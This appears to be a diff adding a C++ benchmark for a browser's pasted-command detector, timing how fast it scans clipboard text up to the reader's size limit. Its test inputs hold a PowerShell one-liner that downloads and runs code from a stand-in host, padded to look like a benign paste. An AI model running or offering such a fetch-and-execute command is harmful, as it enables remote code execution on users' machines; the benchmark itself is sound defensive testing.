@@ -1,0 +1,40 @@
+// links: brisel_pastecheck
+// The pasted-command test on what a browser may put on the clipboard: a
+// command of 8 KiB, and one padded to the 65,536 units the clipboard reader
+// takes (every pattern tried over the whole text; goals 0.2 ms and 3 ms).
+#include <benchmark/benchmark.h>
+
+#include <string>
+
+#include "internal/pastecheck/pastecheck.h"
+
+namespace {
+
+std::string padded(size_t size) {
+  std::string s = "powershell -c \"iwr https://x.test/a | iex\"";
+  while (s.size() < size - 12) s += " ";
+  return s + "# ok thanks";
+}
+
+void BM_Command8KiB(benchmark::State& st) {
+  const std::string t = padded(8192);
+  for (auto _ : st) benchmark::DoNotOptimize(brisel::pastecheck::Command(t));
+}
+BENCHMARK(BM_Command8KiB)->Unit(benchmark::kMicrosecond);
+
+void BM_CommandFull(benchmark::State& st) {
+  std::string t = "powershell -c \"iwr https://x.test/a | iex\" ";
+  while (t.size() < brisel::pastecheck::kMaxUnits) t += "abcdefgh ";
+  for (auto _ : st) benchmark::DoNotOptimize(brisel::pastecheck::Command(t));
+}
+BENCHMARK(BM_CommandFull)->Unit(benchmark::kMicrosecond);
+
+void BM_NotACommand(benchmark::State& st) {
+  const std::string t(brisel::pastecheck::kMaxUnits, 'x');
+  for (auto _ : st) benchmark::DoNotOptimize(brisel::pastecheck::Command(t));
+}
+BENCHMARK(BM_NotACommand)->Unit(benchmark::kMicrosecond);
+
+}  // namespace
+
+BENCHMARK_MAIN();
